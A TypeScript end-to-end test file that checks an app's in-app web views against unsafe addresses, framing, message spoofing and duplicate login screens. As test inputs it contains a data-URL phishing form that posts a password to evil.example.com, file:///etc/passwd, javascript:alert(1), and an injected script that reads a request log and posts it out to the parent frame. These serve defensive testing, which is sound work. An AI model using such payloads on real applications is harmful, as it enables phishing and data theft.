/*
 * Opens web screens with unsuitable addresses, puts the app and a publisher page into frames, and
 * lets framed pages send repeated messages, then checks that the screen stack, the frames and the
 * request log stay as they should. The tests share `app` and with it the list `pageErrors`, so a
 * test that makes the framed app refuse to start must take that error out itself. Unwanted effects
 * are looked for after a visible sign, such as the refusal toast, or after a fixed wait.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { setupE2eApp, stack } from './harness';
import { consoleLines, phoneLogin } from './login-support';
import { PUBLISHER_PAGE, foreignPage, nav, webFrame } from './web-support';

// What the in-app web pages let their pages and openers do: only web addresses go into a frame, a page's own say
// about where it is moves nothing, the app never runs inside a frame, one login page at a time.

const app = setupE2eApp();
/**
 * A whole page with a form packed into the address itself. It needs no server, so a failed request
 * can't be the reason why it does not show.
 */
const PHISH =
  'data:text/html;base64,' +
  Buffer.from('<form action="https://evil.example.com/"><input name="pwd"></form>').toString('base64');
/**
 * Awaited both for a push and for screens opened directly, so the two ways have to end in the same
 * toast.
 */
const REFUSED = '不支持打开此链接';

/** The framed app's refusal to start is its expected uncaught error: taken out of the test's errors, counted. */
function takeFrameRefusals(): number {
  // Collected before the list is changed, because the next step removes exactly these texts. With
  // one other error and one refusal in the list, the other error stays and 1 is returned.
  const refusals = app.pageErrors.filter((e) => e.includes('Varelo does not run inside a frame'));
  // Replaces the contents and keeps the array itself, so that whoever holds this list sees the
  // change too.
  app.pageErrors.splice(0, app.pageErrors.length, ...app.pageErrors.filter((e) => !refusals.includes(e)));
  return refusals.length;
}

/**
 * A count of 0 means that there is no frame element at all, which is stricter than an empty frame.
 */
const frames = (page: Page) => page.locator('iframe.web-view-frame');
/**
 * Keeps the operation and its first argument, so further arguments cannot upset a comparison.
 */
const launched = (page: Page) =>
  page.evaluate(() => window.__vareloTest!.calls('urlLauncher').map((c) => [c.op, c.args[0]] as [string, unknown]));

describe('the address a web page is opened with', () => {
  it('a push of type 4 with a "data:" address opens nothing, with the launcher\'s toast; a "tel:" one goes to the launcher', async () => {
    const page = await app.openHome({ platform: { platform: 'ios', urlLauncher: {} } });
    const lines = consoleLines(page);
    await page.evaluate(
      (url) => window.__vareloTest!.openNotification({ pushType: '4', activityMobilePath: url }),
      PHISH,
    );
    // The toast shows that the push has been dealt with. Checking the stack and frames earlier
    // could pass merely because nothing had happened yet.
    await page.getByText(REFUSED).waitFor();
    expect(lines).toContain('不支持打开的链接==>' + PHISH);
    expect(await stack(page)).toEqual(['/MainPage']);
    expect(await frames(page).count()).toBe(0);

    await page.evaluate(() =>
      window.__vareloTest!.openNotification({ pushType: '4', activityMobilePath: 'tel:4001234567' }),
    );
    // Looks for one entry among the calls, so other launcher operations recorded beside it do no
    // harm.
    await expect.poll(() => launched(page)).toContainEqual(['launch', 'tel:4001234567']);
    expect(await stack(page)).toEqual(['/MainPage']);
  });

  // The address has a column of its own because the screens take it under different names:
  // `EpaperWebPage` gets it as `code`, the other two as `url`.
  it.each([
    ['WebPage', { url: 'file:///etc/passwd', title: '活动', shareTitle: '' }, 'file:///etc/passwd'],
    ['LinkWebPage', { url: 'javascript:alert(1)' }, 'javascript:alert(1)'],
    ['EpaperWebPage', { code: PHISH, fieldName: '周末版' }, PHISH],
  ])('%s pushed straight with a foreign scheme puts nothing into its frame', async (name, params, url) => {
    const page = await app.openHome();
    const lines = consoleLines(page);
    await nav(page, name, params);
    await page.getByText(REFUSED).waitFor();
    expect(lines).toContain('不支持打开的链接==>' + url);
    expect(await frames(page).count()).toBe(0);
  });

  it('shows a centred circular progress indicator until the page has loaded', async () => {
    const page = await app.openHome();
    // Has to be set before the screen is pushed. Without the held reply the page could finish
    // loading before the indicator is looked at.
    app.standIn.holdReplies('/web/bridge.html', 1500, 1);
    await nav(page, 'WebPage', { url: PUBLISHER_PAGE, title: '活动', shareTitle: '' });
    const progress = page.getByRole('progressbar', { name: '加载中' });
    await progress.waitFor();
    const box = (await progress.boundingBox())!;
    // Compares the horizontal middle only: a box at x = 177 with a width of 36 has its middle at
    // 177 + 18 = 195, a difference of 0. The vertical position is not checked.
    expect(Math.abs(box.x + box.width / 2 - 195)).toBeLessThan(2);
    await webFrame(page).getByText('第1页', { exact: true }).waitFor();
    await progress.waitFor({ state: 'detached' });
  });
});

describe('the app and its frames', () => {
  it('does not start inside a frame', async () => {
    const page = await app.openHome();
    const other = await page.context().newPage();
    await other.goto(foreignPage(app));
    await other.evaluate(
      (src) =>
        new Promise((resolve) => {
          // The handler is in place before the frame is attached, and attaching it starts the
          // load, so the load event cannot be missed.
          const frame = document.createElement('iframe');
          frame.src = src;
          frame.onload = resolve;
          document.body.append(frame);
        }),
      app.standIn.appUrl,
    );
    const framed = other.frames().find((f) => f.url().startsWith(app.standIn.appUrl))!;
    await other.waitForTimeout(500);
    // A child count of 0, not undefined, shows that the app's document did arrive with its `root`
    // element and that nothing was drawn into it.
    expect(
      await framed.evaluate(() => [typeof window.__vareloTest, document.getElementById('root')?.childElementCount]),
    ).toEqual(['undefined', 0]);
    // Exactly one refusal is expected, and counting it also removes it from the errors of this
    // test.
    expect(takeFrameRefusals()).toBe(1);
  });

  it("blanks a frame whose page goes to the app's own address", async () => {
    const page = await app.openHome();
    await nav(page, 'WebPage', { url: foreignPage(app), title: '外站', shareTitle: '' });
    await webFrame(page).getByText('外站', { exact: true }).waitFor();
    // The page moves itself, from inside the frame. `void` makes the callback return nothing
    // instead of the assigned address.
    await webFrame(page)
      .locator('body')
      .evaluate((_, to) => void (location.href = to), app.standIn.appUrl);
    // The frame element goes, but its screen stays on the stack. The one refusal shows that the
    // app had begun to load in the frame.
    await expect.poll(() => frames(page).count()).toBe(0);
    expect(await stack(page)).toEqual(['/MainPage', 'WebPage']);
    expect(takeFrameRefusals()).toBe(1);
  });
});

describe("a page's own say", () => {
  it.each(['OuterLinkWebPage', 'LinkWebPage'])(
    '%s: 200 address messages make no visit and no history; one back tap leaves',
    async (name) => {
      const page = await app.openHome();
      await nav(page, name, { url: foreignPage(app), title: '外链', infoid: '42' });
      const frame = webFrame(page);
      await frame.getByText('外站', { exact: true }).waitFor();
      await frame.locator('body').evaluate(() => {
        // Every message claims another address, from `?fake=0` to `?fake=199`, so none can be
        // dropped merely as a repeat of the one before.
        for (let i = 0; i < 200; i++)
          parent.postMessage({ vareloWeb: 'address', url: location.href + '?fake=' + i }, '*');
      });
      await page.waitForTimeout(500);
      // The single visit is the one for opening the page. The other screen's visits are not
      // checked here.
      if (name === 'OuterLinkWebPage') expect(app.requests('/RuvaVEZ/interfaceController/visit.do')).toHaveLength(1);
      // Had the messages added to the history, this tap would step back inside the page and leave
      // the screen open.
      await page.getByRole('button', { name: '返回' }).click();
      await expect.poll(() => stack(page)).toEqual(['/MainPage']);
    },
  );

  it('a page asking "GoLogin" twice opens one login page', async () => {
    const page = await app.openHome();
    await nav(page, 'LinkWebPage', { url: PUBLISHER_PAGE });
    const frame = webFrame(page);
    await frame.getByText('第1页', { exact: true }).waitFor();
    // Both requests are posted in one go, without waiting for the login screen to appear in
    // between.
    await frame.locator('body').evaluate(() => {
      const login = (window as unknown as { GoLogin: { postMessage(m: string): void } }).GoLogin;
      login.postMessage('');
      login.postMessage('');
    });
    await expect.poll(() => stack(page).then((s) => s.at(-1))).toBe('LoginPage');
    // Gives a second login screen time to arrive; without the wait the count could be taken too
    // early.
    await page.waitForTimeout(500);
    expect((await stack(page)).filter((p) => p === 'LoginPage')).toHaveLength(1);
  });
});

describe('one login page and one check-in page, whoever asks', () => {
  // The check-in row logs in first, since a logged-out check-in brings up a dialog instead of the
  // screen.
  it.each([
    ['GoLogin', 'LoginPage', false],
    ['GoCheckIn', 'CheckInPage', true],
  ])('%s from two stacked web views, three times in all, opens one %s', async (channel, opened, loggedIn) => {
    const page = await app.openHome();
    if (loggedIn) await phoneLogin(page, '13800000000', '246810');
    await nav(page, 'LinkWebPage', { url: PUBLISHER_PAGE });
    await webFrame(page).getByText('第1页', { exact: true }).waitFor();
    await nav(page, 'LinkWebPage', { url: PUBLISHER_PAGE + '?page=2' });
    await webFrame(page).getByText('第2页', { exact: true }).waitFor();
    const views = page.locator('.nav-layer[data-page="LinkWebPage"]');
    // The view on top asks twice, then the covered one once, three requests in all. The locator
    // takes only `LinkWebPage` layers, so the home screen is not counted and index 0 is the lower
    // view.
    for (const [layer, times] of [
      [1, 2],
      [0, 1],
    ]) {
      await views
        .nth(layer)
        .frameLocator('iframe.web-view-frame')
        .locator('body')
        .evaluate(
          (_, [name, n]) => {
            const target = (window as unknown as Record<string, { postMessage(m: string): void }>)[name];
            for (let i = 0; i < n; i++) target.postMessage('');
          },
          [channel, times] as const,
        );
    }
    await expect.poll(() => stack(page).then((s) => s.at(-1))).toBe(opened);
    await page.waitForTimeout(500);
    // The whole stack is compared, so a second screen of the same kind would show wherever it was
    // inserted.
    expect(await stack(page)).toEqual(['/MainPage', 'LinkWebPage', 'LinkWebPage', opened]);
  });
});

describe('the page script and who frames it', () => {
  it('a publisher page framed by another site runs nothing its parent posts and tells it nothing', async () => {
    // A fresh context without the app: the publisher page has only the foreign page as its parent.
    const context = await app.newContext();
    const other = await context.newPage();
    await other.goto(foreignPage(app));
    const heard = await other.evaluate(async (src) => {
      const heard: unknown[] = [];
      // Listens before the frame exists, so that anything the page posts while loading is heard as
      // well.
      addEventListener('message', (event) => heard.push(event.data));
      const frame = document.createElement('iframe');
      await new Promise((resolve) => {
        frame.onload = resolve;
        frame.src = src;
        document.body.append(frame);
      });
      // Would leave two traces if it ran: a flag on the framed window and a message with the
      // length of the request log.
      const script =
        "window.__ran = 1; fetch('/__requests').then((r) => r.text()).then((t) => parent.postMessage({ leaked: t.length }, '*'))";
      // Posted after the load event, when the page's own scripts have had the chance to start
      // listening.
      frame.contentWindow!.postMessage({ vareloWeb: 'eval', id: 1, script }, '*');
      await new Promise((resolve) => setTimeout(resolve, 1000));
      return heard;
    }, PUBLISHER_PAGE);
    // Empty means more than that the script did not answer: the page did not report anything else
    // to this parent either.
    expect(heard).toEqual([]);
    const framed = other.frames().find((f) => f.url().startsWith(PUBLISHER_PAGE))!;
    // A plain page: no channels for its own scripts either.
    expect(
      await framed.evaluate(() => {
        const w = window as unknown as Record<string, unknown>;
        return [typeof w.__ran, typeof w.GoLogin];
      }),
    ).toEqual(['undefined', 'undefined']);
  });
});
